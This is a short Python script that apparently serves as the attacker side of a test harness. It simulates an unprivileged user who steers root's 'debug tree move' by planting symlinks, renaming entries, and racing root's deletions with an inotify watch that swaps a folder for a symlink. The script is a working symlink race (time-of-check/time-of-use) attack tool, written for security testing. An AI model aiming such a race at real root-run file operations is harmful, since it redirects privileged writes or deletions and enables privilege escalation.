"""What a user who can write in /home/.system (or in a folder of a debug tree)
does to steer root's debug tree move. Run as that user:

  debugmove_attacker.py link CONTENT PATH      plants a link
  debugmove_attacker.py move FROM TO           renames an entry
  debugmove_attacker.py swap-on-delete FOLDER CONTENT
      waits until root removes the first entry of FOLDER, then renames FOLDER
      (wherever it stands by then) aside and leaves a link with CONTENT in
      its place; prints "ready" once watching and "swapped" once done
"""

import ctypes
import os
import struct
import sys

IN_DELETE = 0x200


def swap_on_delete(folder, content):
    libc = ctypes.CDLL(None, use_errno=True)
    held = os.open(folder, os.O_PATH | os.O_DIRECTORY)
    fd = libc.inotify_init1(os.O_CLOEXEC)
    if fd < 0 or libc.inotify_add_watch(fd, folder.encode(), IN_DELETE) < 0:
        sys.exit("inotify: " + os.strerror(ctypes.get_errno()))
    print("ready", flush=True)
    while True:
        events = os.read(fd, 4096)
        _, mask, _, _ = struct.unpack_from("iIII", events)
        if mask & IN_DELETE:
            break
    folder = os.readlink("/proc/self/fd/%d" % held)
    os.rename(folder, folder + ".away")
    os.symlink(content, folder)
    print("swapped", flush=True)


def main():
    command, first, second = sys.argv[1:4]
    if command == "link":
        os.symlink(first, second)
    elif command == "move":
        os.rename(first, second)
    elif command == "swap-on-delete":
        swap_on_delete(first, second)
    else:
        sys.exit("unknown command " + command)


if __name__ == "__main__":
    main()
